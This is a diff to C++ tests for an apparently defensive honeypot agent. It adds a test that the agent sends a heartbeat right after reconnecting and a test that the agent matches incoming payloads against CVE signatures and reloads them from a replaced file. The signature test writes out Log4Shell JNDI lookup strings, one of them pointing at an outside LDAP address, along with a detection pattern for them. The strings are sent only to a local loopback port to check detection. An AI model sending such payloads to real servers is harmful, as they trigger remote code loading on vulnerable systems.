@@ -12,7 +12,9 @@
 #include "ban/cache.h"
 #include "ban/manager.h"
 #include "cloud/client.h"
+#include "honeypot/cve.h"
 #include "honeypot/engine.h"
+#include "honeypot/loopback_client.h"
 #include "storage/sync.h"
 
 namespace mirelock::agent::testing {
@@ -167,6 +169,115 @@ TEST_F(AgentTest, AReconnectionRefreshesOnceWithAnIncrementalFleetFetch) {
   EXPECT_TRUE(Requests("/v1/agent/threat-feed", reconnected->Seq).empty());
   // No second version report on a reconnection.
   EXPECT_EQ(Messages("version_report").size(), 1u);
+}
+
+// Whatever the connection held when it closed is gone: a heartbeat follows the reconnection at
+// once, long before the next tick.
+TEST_F(AgentTest, AReconnectionSendsAHeartbeatAtOnce) {
+  Options o;
+  o.HeartbeatInterval = 1h;
+  Build({}, std::move(o));
+  StartAgent();
+  ASSERT_TRUE(WaitListening());
+  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
+  ASSERT_TRUE(sim_->WaitForMessage("heartbeat", kEventTimeout));  // the loop's first, at once
+  const auto seq = sim_->LastSeq();
+
+  ASSERT_EQ(sim_->DropStreams(), 1u);
+  auto reconnected = sim_->WaitFor(
+      [](const platformsim::Arrival& a) { return a.Channel == "stream" && a.Type == "connect"; },
+      kEventTimeout, seq);
+  ASSERT_TRUE(reconnected);
+  auto hb = sim_->WaitForMessage("heartbeat", kEventTimeout, reconnected->Seq);
+  ASSERT_TRUE(hb);
+  EXPECT_EQ(hb->Connection, reconnected->Connection);
+  EXPECT_EQ(hb->JSON["data"]["agent_id"], "sim-agent-0001");
+  EXPECT_EQ(hb->JSON["data"]["ports_no"], 1);
+}
+
+// As `cve update` stores the file: whole, renamed over the old one, so that the agent never
+// sees it half written.
+void replaceFile(const std::filesystem::path& file, const std::string& text) {
+  std::filesystem::create_directories(file.parent_path());
+  const auto tmp = file.string() + ".tmp";
+  {
+    std::ofstream out(tmp, std::ios::binary);
+    out << text;
+  }
+  std::filesystem::rename(tmp, file);
+}
+
+void writeSignatures(const std::filesystem::path& file,
+                     const std::vector<attack::CVESignature>& list) {
+  replaceFile(file, honeypot::MarshalSignaturesFile({list, core::Now()}));
+}
+
+// One connection to the honeypot port that sends `payload`; the record's stream message.
+std::optional<platformsim::Arrival> attackWith(platformsim::Simulator& sim, int port,
+                                               const std::string& payload) {
+  const auto seq = sim.LastSeq();
+  auto c = mirelock::testing::LoopbackClient::Connect(port);
+  if (!c) return std::nullopt;
+  c->Send(payload);
+  c->ShutdownWrite();
+  (void)c->WaitClosed(kEventTimeout);
+  return sim.WaitForMessage("attack", kEventTimeout, seq);
+}
+
+std::vector<std::string> matchedIDs(const platformsim::Arrival& a) {
+  std::vector<std::string> out;
+  const json& m = a.JSON["data"]["cve_matches"];
+  if (m.is_array()) {
+    for (const auto& s : m) out.push_back(s.value("cve_id", ""));
+  }
+  return out;
+}
+
+// The running agent matches payloads against the signatures `cve update` stored, from start
+// on, and takes a replaced file without a restart.
+TEST_F(AgentTest, RecordsCarryMatchesOfTheStoredSignaturesAndFollowTheirReplacement) {
+  struct ClearSet {
+    ~ClearSet() { honeypot::SetCVESignatures({}); }  // the set is process-wide
+  } clear;
+  LogCapture logs;
+  const auto file = configDir_.configDir() / "cve_signatures.json";
+  writeSignatures(file, {{"CVE-2021-44228", "Log4Shell", R"(\$\{jndi:)", "CRITICAL", 10.0}});
+  Options o;
+  o.CVEReloadInterval = 20ms;
+  Build({}, std::move(o));
+  StartAgent();
+  ASSERT_TRUE(WaitListening()) << logs.all();
+  ASSERT_TRUE(sim_->WaitForOpenStreams(1, kEventTimeout));
+  ASSERT_TRUE(mirelock::testing::WaitFor([&] { return agent_->Stream().IsConnected(); }));
+  EXPECT_TRUE(logs.WaitFor("Loaded 1 CVE signatures from " + file.string(), 0ms)) << logs.all();
+  const int port = agent_->Engine()->ActivePortList().at(0);
+
+  const std::string log4shell = "GET /?q=${jndi:ldap://198.51.100.7/a} HTTP/1.1\r\n\r\n";
+  auto first = attackWith(*sim_, port, log4shell);
+  ASSERT_TRUE(first) << logs.all();
+  EXPECT_EQ(matchedIDs(*first), (std::vector<std::string>{"CVE-2021-44228"})) << first->Body;
+  EXPECT_EQ(first->JSON["data"]["cve_matches"][0]["name"], "Log4Shell");
+
+  // `cve update` replaces the file beside the running agent.
+  writeSignatures(file, {{"CVE-2099-0001", "Admin probe", "wp-admin", "HIGH", 7.5},
+                         {"CVE-2099-0002", "Unused", "never-sent-here", "LOW", 2.0}});
+  ASSERT_TRUE(logs.WaitFor("Loaded 2 CVE signatures from " + file.string(), kEventTimeout))
+      << logs.all();
+  auto second = attackWith(*sim_, port, "GET /wp-admin/?q=${jndi:ldap://x} HTTP/1.1\r\n\r\n");
+  ASSERT_TRUE(second) << logs.all();
+  EXPECT_EQ(matchedIDs(*second), (std::vector<std::string>{"CVE-2099-0001"})) << second->Body;
+
+  // A damaged file keeps the signatures in force and is reported once.
+  replaceFile(file, "{\"signatures\": [");
+  ASSERT_TRUE(logs.WaitFor("Warning: failed to load CVE signatures: failed to parse signatures: ",
+                           kEventTimeout))
+      << logs.all();
+  auto third = attackWith(*sim_, port, "GET /wp-admin/ HTTP/1.1\r\n\r\n");
+  ASSERT_TRUE(third);
+  EXPECT_EQ(matchedIDs(*third), (std::vector<std::string>{"CVE-2099-0001"})) << third->Body;
+  int warnings = 0;
+  for (const auto& l : logs.lines()) warnings += l.find("failed to load CVE") != std::string::npos;
+  EXPECT_EQ(warnings, 1) << logs.all();
 }
 
 TEST_F(AgentTest, OnlyARecoveredPrimaryClosesTheStream) {
